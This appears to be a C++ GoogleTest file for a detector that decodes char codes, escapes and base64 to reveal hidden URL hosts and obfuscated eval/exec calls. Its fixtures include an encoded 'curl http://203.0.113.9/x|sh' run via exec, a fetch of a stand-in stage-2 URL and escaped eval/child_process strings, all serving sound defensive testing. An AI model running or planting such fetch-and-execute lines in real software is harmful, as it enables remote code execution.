// Encoded runs and hidden destinations: the hosts of URLs hidden in character
// codes, escapes and base64, the second scan of unescaped text, and the
// hand-written run scanners against RE2.
#include "detect/deobfuscate.h"

#include <gtest/gtest.h>

#include <chrono>
#include <random>

#include "detect/assembled.h"
#include "detect/bytesearch.h"

namespace ravo::detect {

namespace {

using deobf_testing::RunKind;
using Hosts = std::vector<std::string>;

// Encoders for the fixtures.
std::string codes(std::string_view s, std::string_view sep = ",", bool hex = false) {
  std::string out;
  for (size_t i = 0; i < s.size(); ++i) {
    if (i) out += sep;
    char buf[8];
    std::snprintf(buf, sizeof buf, hex ? "0X%X" : "%d", static_cast<unsigned char>(s[i]));
    out += buf;
  }
  return out;
}
std::string hexEsc(std::string_view s) {
  std::string out;
  for (unsigned char c : s) {
    char buf[8];
    std::snprintf(buf, sizeof buf, "\\x%02x", c);
    out += buf;
  }
  return out;
}
std::string uniEsc(std::string_view s) {
  std::string out;
  for (unsigned char c : s) {
    char buf[8];
    std::snprintf(buf, sizeof buf, "\\u%04X", c);
    out += buf;
  }
  return out;
}
std::string b64(std::string_view s) {
  static const char* k = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  std::string out;
  size_t i = 0;
  for (; i + 3 <= s.size(); i += 3) {
    uint32_t n = (uint8_t(s[i]) << 16) | (uint8_t(s[i + 1]) << 8) | uint8_t(s[i + 2]);
    for (int k2 = 18; k2 >= 0; k2 -= 6) out += k[(n >> k2) & 63];
  }
  if (s.size() - i == 1) {
    uint32_t n = uint8_t(s[i]) << 16;
    out += k[(n >> 18) & 63];
    out += k[(n >> 12) & 63];
    out += "==";
  } else if (s.size() - i == 2) {
    uint32_t n = (uint8_t(s[i]) << 16) | (uint8_t(s[i + 1]) << 8);
    out += k[(n >> 18) & 63];
    out += k[(n >> 12) & 63];
    out += k[(n >> 6) & 63];
    out += '=';
  }
  return out;
}

struct HostCase {
  const char* name;
  std::string text;
  Hosts want;
};

TEST(HiddenURLHosts, FindsHostsOnlyEncodingRevealed) {
  const std::string url = "https://Drop.Example-CDN.net/stage2";
  const std::vector<HostCase> cases = {
      // JavaScript
      {"js char codes", "var u = String.fromCharCode(" + codes(url) + ");\nfetch(u);\n", {"drop.example-cdn.net"}},
      {"js hex escapes", "const u = \"" + hexEsc(url) + "\";\n", {"drop.example-cdn.net"}},
      {"js unicode escapes", "const u = '" + uniEsc(url) + "';\n", {"drop.example-cdn.net"}},
      {"js host as escapes after a plain scheme", "fetch(\"https://" + hexEsc("evil") + ".example.org/x\")\n",
       {"evil.example.org"}},
      {"js atob", "fetch(atob('" + b64(url) + "'))\n", {"drop.example-cdn.net"}},
      // Python
      {"py hex codes with blanks", "u = bytes([ " + codes(url, " , ", true) + " ]).decode()\n",
       {"drop.example-cdn.net"}},
      {"py codes one a line", "u = ''.join(map(chr, [\n    " + codes(url, ",\n    ") + ",\n]))\n",
       {"drop.example-cdn.net"}},
      {"py b64decode", "exec(base64.b64decode('" + b64("import os; os.system('curl http://203.0.113.9/x|sh')") + "'))\n",
       {"203.0.113.9"}},
      // PowerShell
      {"ps base64", "$u=[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('" + b64(url) + "'))\n",
       {"drop.example-cdn.net"}},
      // A decoded run's own host is kept even when it is a namespace host.
      {"namespace host inside a run", "x = '" + b64("see http://www.w3.org/ns for more") + "'\n", {"www.w3.org"}},
      // Hosts of 4 characters count, of 3 do not.
      {"four-character host", "u = \"" + hexEsc("http://ab.c") + "\"\n", {"ab.c"}},
  };
  for (const auto& c : cases) EXPECT_EQ(hiddenURLHosts(c.text), c.want) << c.name << "\n" << c.text;
}

TEST(HiddenURLHosts, QuietOnOrdinaryCode) {
  const std::vector<HostCase> cases = {
      {"plain URL beside an escape", "print(\"see https://docs.python.org/3/ \\x41\")\n", {}},
      {"plain URL in base64 test data", "assert b64encode(b'abc') == b'YWJj'  # https://example.com\n", {}},
      {"list of small numbers", "primes = [2, 3, 5, 7, 11, 13, 17, 19, 23, 29, 31]\n", {}},
      {"code with 127", "xs = [" + codes("https://a.example.com/") + ",127]\n", {}},
      {"code below 9", "xs = [8," + codes("https://a.example.com/") + "]\n", {}},
      {"trailing comma ends the run early",
       "xs = [" + codes("https://a.example.com/") + ",]\n", {"a.example.com"}},
      {"source map", "//# sourceMappingURL=data:application/json;base64," +
                         b64("{\"sources\":[\"https://cdn.example.com/a.js\"]}") + "\n",
       {}},
      {"source map by its version", "x='" + b64("{\"version\":3,\"file\":\"https://cdn.example.com/a.js\"}") + "'\n", {}},
      {"binary base64", "blob = '" + b64(std::string("\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\xff https://x.example.com", 35)) + "'\n",
       {}},
      {"svg in base64", "img = 'data:image/svg+xml;base64," +
                            b64("<svg xmlns=\"http://www.w3.org/2000/svg\"><a href=\"http://evil.example.com\"/></svg>") +
                            "'\n",
       {}},
      {"namespace host only by splicing", "ns = \"http://" + hexEsc("www") + ".w3.org/2000/svg\"\n", {}},
      {"three-character host", "u = \"" + hexEsc("http://a.b") + "\"\n", {}},
      {"escape in the path of a plain URL", "u = \"https://example.com/caf\\x65\"\n", {}},
      {"long identifiers", "def test_something_rather_long_name_here(self): pass\n", {}},
  };
  for (const auto& c : cases) EXPECT_EQ(hiddenURLHosts(c.text), c.want) << c.name << "\n" << c.text;
}

TEST(HiddenURLHosts, SizeBounds) {
  std::string text = "u = \"" + hexEsc("https://evil.example.com") + "\"\n";
  EXPECT_TRUE(hiddenURLHosts("").empty());
  text.resize(kAsmTextLimit, ' ');
  EXPECT_EQ(hiddenURLHosts(text), Hosts{"evil.example.com"});
  text.push_back(' ');
  EXPECT_TRUE(hiddenURLHosts(text).empty());
}

TEST(Splice, TheLongerOfTwoRunsAtOneStartIsSplicedAndRunsInsideItAreNot) {
  // "http://" + [run: "evil.example.com" over bytes 7..20] with a second,
  // shorter run at the same start and a third inside the first.
  const std::string text = "http://XXXXXXXXXXXXXXX/p";
  std::vector<encRun> runs = {{7, 22, "evil.example.com"}, {7, 9, "zz"}, {10, 12, "qq.example.net"}};
  EXPECT_EQ(splicedSchemeHosts(text, runs), Hosts{"evil.example.com"});
  EXPECT_TRUE(splicedSchemeHosts(text, {}).empty());
  // Markup once spliced: nothing.
  EXPECT_TRUE(splicedSchemeHosts("<?xml ?>" + text, {{15, 30, "evil.example.com"}}).empty());
}

TEST(Decoders, CharCodes) {
  EXPECT_EQ(decodeCharRun("104,116,116,112"), "http");
  EXPECT_EQ(decodeCharRun(" 0X68 , 0x74,\t0x74 ,0X70"), "http");
  EXPECT_EQ(decodeCharRun("9,126"), "\t~");
  EXPECT_EQ(decodeCharRun("104,11,112"), std::string("h\vp"));  // decodes; dropped later as not printable
  for (const char* bad : {"104,127", "104,8", "104,", ",104", "104,1000000000000000000000", "104,0x", "104,a"})
    EXPECT_FALSE(decodeCharRun(bad)) << bad;
}

TEST(Decoders, EscapesAndBase64) {
  EXPECT_EQ(decodeHexRun("\\x68\\x69\\x7"), "hi");
  EXPECT_EQ(decodeHexRun("\\xg8"), std::string(1, '\x08'));
  EXPECT_EQ(decodeUniRun("\\u0068\\u00e9\\u0069"), "hi");
  EXPECT_EQ(b64Decode("aHR0cA=="), "http");
  EXPECT_EQ(b64Decode("aHR0cA"), "http");
  EXPECT_EQ(b64Decode("aHR0\r\ncA=="), "http");
  EXPECT_EQ(b64Decode("-_-_"), std::string("\xfb\xff\xbf", 3));
  EXPECT_FALSE(b64Decode("a"));
  EXPECT_FALSE(b64Decode("aHR0cA==x"));
  EXPECT_FALSE(b64Decode("+_+_"));
  EXPECT_FALSE(b64Decode(""));
}

TEST(EncodedRuns, SortedByStartThenLongerFirst) {
  const std::string text = "a = \"\\x41\\x42\"; b = [" + codes("hello world") + "]; c = '" + b64("a hidden sentence here") + "'";
  auto runs = encodedRuns(text);
  ASSERT_EQ(runs.size(), 3u);
  EXPECT_EQ(runs[0].text, "AB");
  EXPECT_EQ(runs[1].text, "hello world");
  EXPECT_EQ(runs[2].text, "a hidden sentence here");
  for (size_t i = 1; i < runs.size(); ++i) EXPECT_LT(runs[i - 1].lo, runs[i].lo);
  // A base64 run longer than the bound is never decoded.
  std::string big = b64(std::string(kLongestBase64Run, 'a'));
  EXPECT_TRUE(encodedRuns("x='" + big + "'").empty());
}

TEST(UnescapedCaps, SecondScanWhenAnEscapeSpellsPartOfAName) {
  EXPECT_EQ(unescapedCaps("x = window.ev\\x61l(payload)\n"), std::vector<std::string>{"exec"});
  EXPECT_EQ(unescapedCaps("require('child_pro\\u0063ess')\n"), std::vector<std::string>{"exec"});
  // An escape standing alone, one above 127, or none: no second scan.
  EXPECT_TRUE(unescapedCaps("s = ' \\x41 '; eval\n").empty());
  EXPECT_TRUE(unescapedCaps("s = 'caf\\xe9'; eval(\n").size() == 0);
  EXPECT_TRUE(unescapedCaps("eval(x)\n").empty());
  EXPECT_TRUE(hasIdentEscape("a\\x41"));
  EXPECT_TRUE(hasIdentEscape("\\x41b"));
  EXPECT_FALSE(hasIdentEscape(" \\x41 "));
  EXPECT_FALSE(hasIdentEscape("a\\u004"));  // the digits run past the end
  EXPECT_EQ(unescapeInline("a\\xE9b\\u00e9c\\u0041\\q\\x4"), std::string("a\xE9" "bcA\\q\\x4"));
}

// The hand-written run scanners give RE2's matches, on the tricky cases and on
// random text over the patterns' alphabet.
TEST(RunScanners, EqualRE2) {
  const RunKind kinds[] = {RunKind::CharCode, RunKind::HexEscape, RunKind::UniEscape, RunKind::Base64};
  std::vector<std::string> texts = {
      "", "1,2,3,4,5,6,7,8", "1,2,3,4,5,6,7,8,", "1,2,3,4,5,6,7,8,x", "0x41,0x42,0x4,0x4,0x4,0x4,0x4,0x4g",
      "10x41,1,2,3,4,5,6,7,8", "a1 ,\n2,3,4,5,6,7,0X", "\\\\x41\\x4", "\\x41\\x4g\\x42", "\\u0041\\u004\\u00411",
      "aaaaaaaaaaaaaaaaaaaa==", "aaaaaaaaaaaaaaaaaaa=", "a/b+c-d_eaaaaaaaaaaaaaaaa===bbbbbbbbbbbbbbbbbbbbbbbbb",
      "1,2,3,4,5,6,7,1,2,3,4,5,6,7,8,9,10,11,12,13,14,15,16", "0x,1,2,3,4,5,6,7,8,9"};
  std::mt19937 rng(7);
  const std::string alpha = "0123456789,, \n xXaAgu\\=+/_-";
  for (int i = 0; i < 3000; ++i) {
    std::string t;
    const int len = static_cast<int>(rng() % 80);
    for (int k = 0; k < len; ++k) t.push_back(alpha[rng() % alpha.size()]);
    texts.push_back(t);
  }
  // Both kinds of escape side by side and inside each other's runs (the two
  // are found in one walk over the backslashes).
  const char* const escapes[] = {"\\x41", "\\u0041", "\\x4", "\\u00", "\\", "x", "u", "4", "\\u\\x41"};
  for (int i = 0; i < 2000; ++i) {
    std::string t;
    const int n = static_cast<int>(rng() % 12);
    for (int k = 0; k < n; ++k) t += escapes[rng() % std::size(escapes)];
    texts.push_back(t);
  }
  for (auto kind : kinds)
    for (const auto& t : texts)
      ASSERT_EQ(deobf_testing::runMatches(kind, t, false), deobf_testing::runMatches(kind, t, true))
          << deobf_testing::runPattern(kind) << "\n[" << t << "]";
}

// Long texts of runs around the shortest length that counts, crossing the
// 64-byte windows of the vector scans at every offset: the scanners give
// RE2's matches with the vector scans and without.
TEST(RunScanners, LongTextsEqualRE2WithAndWithoutVectors) {
  std::mt19937 rng(5);
  const std::string base64 = "aZ09+/_-", codes = "0123456789";
  for (int i = 0; i < 600; ++i) {
    std::string t;
    const size_t len = 64 + rng() % 400;
    while (t.size() < len) {
      const int runLen = 10 + static_cast<int>(rng() % 20);
      for (int k = 0; k < runLen; ++k) t.push_back(base64[rng() % base64.size()]);
      t += std::string(1 + rng() % 3, " =\x80,"[rng() % 4]);
      // Lists whose commas have blanks, letters or nothing on either side.
      static const char* const seps[] = {",", ",", " ,", ", ", ",  ", ",\n", " , ", ",x", "x,", ", x"};
      if (rng() % 4 == 0)
        for (int k = 0; k < 9; ++k) t += std::string(1, codes[rng() % codes.size()]) + seps[rng() % std::size(seps)];
      // Stretches of several blocks with no run and no comma worth a visit.
      if (i % 2 && rng() % 4 == 0)
        for (size_t k = 64 + rng() % 200; k > 0; k -= std::min<size_t>(k, 8)) t += "ab, cd. ";
    }
    for (bool noVector : {false, true}) {
      bytesearch_testing::SetNoVector(noVector);
      for (auto kind : {RunKind::Base64, RunKind::CharCode})
        ASSERT_EQ(deobf_testing::runMatches(kind, t, false), deobf_testing::runMatches(kind, t, true))
            << deobf_testing::runPattern(kind) << " noVector " << noVector << "\n[" << t << "]";
    }
    bytesearch_testing::SetNoVector(false);
  }
  // One run, or two a byte apart, of lengths about 20 and 64 at every offset
  // across the first three blocks of 64 bytes, so a run starts, ends and
  // spans each block edge.
  for (size_t len : {19, 20, 21, 44, 45, 63, 64, 65, 130})
    for (size_t at = 0; at < 330; at += at < 140 || at >= 190 ? 1 : 50)
      for (bool twice : {false, true}) {
        std::string t(at < 140 ? 260 : 470, ' ');
        for (size_t k = 0; k < len && at + k < t.size(); ++k) t[at + k] = "Ab9+"[k % 4];
        if (twice && at + len + 1 < t.size()) t.replace(at + len + 1, std::min<size_t>(12, t.size() - at - len - 1), "==QUJDREVGR0");
        ASSERT_EQ(deobf_testing::runMatches(RunKind::Base64, t, false), deobf_testing::runMatches(RunKind::Base64, t, true))
            << "len " << len << " at " << at << "\n[" << t << "]";
      }
}

// The base64 runs the fast way keeps (one alphabet chosen from the run's
// characters, stopping at the first byte that is not printable) are the runs
// b64Decode keeps: printable and binary texts encoded in either alphabet,
// with and without padding, some with the other alphabet's characters mixed in.
TEST(EncodedRuns, FastBase64EqualsPlain) {
  std::mt19937 rng(9);
  const std::string stdAlpha = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  for (int i = 0; i < 2000; ++i) {
    std::string raw(15 + rng() % 30, 'a');
    for (auto& c : raw) c = static_cast<char>(rng() % 3 == 0 ? rng() % 256 : 32 + rng() % 95);
    if (rng() % 2) raw.assign(raw.size(), static_cast<char>(62 * 4 + 63 / 16));  // "+/"-heavy output
    std::string enc;
    for (size_t k = 0; k < raw.size(); k += 3) {
      uint32_t v = 0;
      const size_t n = std::min<size_t>(3, raw.size() - k);
      for (size_t j = 0; j < 3; ++j) v = v << 8 | (j < n ? static_cast<unsigned char>(raw[k + j]) : 0);
      for (size_t j = 0; j < n + 1; ++j) enc.push_back(stdAlpha[(v >> (18 - 6 * j)) & 63]);
      if (n < 3 && rng() % 2) enc.append(3 - n, '=');
    }
    for (auto& c : enc) {
      const unsigned how = rng() % 8;
      if (how == 0 && c == '+') c = '-';
      if (how == 1 && c == '/') c = '_';
    }
    const std::string text = "x = \"" + enc + "\";";
    const auto fast = encodedRuns(text);
    textrules_testing::SetPlain(true);
    const auto plain = encodedRuns(text);
    textrules_testing::SetPlain(false);
    ASSERT_EQ(fast.size(), plain.size()) << text;
    for (size_t k = 0; k < fast.size(); ++k)
      ASSERT_TRUE(fast[k].lo == plain[k].lo && fast[k].hi == plain[k].hi && fast[k].text == plain[k].text) << text;
  }
}

// The fast URL-host search gives RE2's find-all matches.
TEST(URLHosts, FastSearchEqualsFindAll) {
  std::vector<std::string> texts = {"http://a.bhttp://c.d", "xhttps://u:p@Host.Example.com:80/p", "sftp://a.b ftp://c.d",
                                    "://a.b http:// https://x.y@z.w", "wss://1.2.3.4 ws://-.-"};
  std::mt19937 rng(11);
  const std::vector<std::string> parts = {"http", "s", "ftp", "ws", "://", "a", ".", "b-", "@", "/", " ", "x"};
  for (int i = 0; i < 3000; ++i) {
    std::string t;
    const int n = static_cast<int>(rng() % 20);
    for (int k = 0; k < n; ++k) t += parts[rng() % parts.size()];
    texts.push_back(t);
  }
  for (const auto& t : texts) {
    std::vector<std::tuple<size_t, size_t, std::string>> fast, plain;
    forEachURLHost(t, [&](size_t lo, size_t hi, std::string_view h) {
      fast.emplace_back(lo, hi, std::string(h));
      return true;
    });
    asm_detail::visitURLHosts(
        t,
        [](void* c, size_t lo, size_t hi, std::string_view h) {
          static_cast<decltype(plain)*>(c)->emplace_back(lo, hi, std::string(h));
          return true;
        },
        &plain, true);
    ASSERT_EQ(fast, plain) << t;
  }
}

// Hostile texts: a megabyte of runs of every kind gives an answer quickly.
TEST(HiddenURLHosts, HostileTextsStayBounded) {
  const std::string pieces[] = {"QUFBQUFBQUFBQUFBQUFBQUFB ", "\\x41", "65,", "\\u0041", "http://\\x41"};
  for (const auto& p : pieces) {
    std::string text;
    while (text.size() < (1u << 20)) text += p;
    const auto t0 = std::chrono::steady_clock::now();
    (void)hiddenURLHosts(text);
    (void)unescapedCaps(text);
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(10)) << p;
  }
}

}  // namespace
}  // namespace ravo::detect
